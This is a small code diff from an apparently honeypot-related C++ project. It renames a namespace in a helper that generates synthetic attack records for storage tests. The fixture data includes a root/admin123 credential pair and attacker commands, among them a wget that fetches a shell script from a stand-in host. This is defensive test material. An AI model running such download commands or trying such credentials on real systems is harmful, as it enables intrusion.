@@ -14,7 +14,7 @@
 namespace {
 
 using namespace std::chrono_literals;
-using mirelock::honeypot::Attack;
+using mirelock::attack::Attack;
 using mirelock::storage::SQLiteStore;
 
 std::string hex(std::string_view s) {
@@ -48,7 +48,7 @@ Attack realistic(std::uint64_t n, mirelock::core::Time ts) {
   a.PayloadASCII = payload;
   a.PayloadSize = static_cast<int>(payload.size());
   if (n % 3 == 0) {
-    a.Credentials = mirelock::honeypot::Credentials{"root", "admin123"};
+    a.Credentials = mirelock::attack::Credentials{"root", "admin123"};
     a.Commands = {"uname -a", "cd /tmp", "wget http://192.0.2.5/x.sh"};
   } else {
     a.Exploits = {"PHPUnit RCE"};
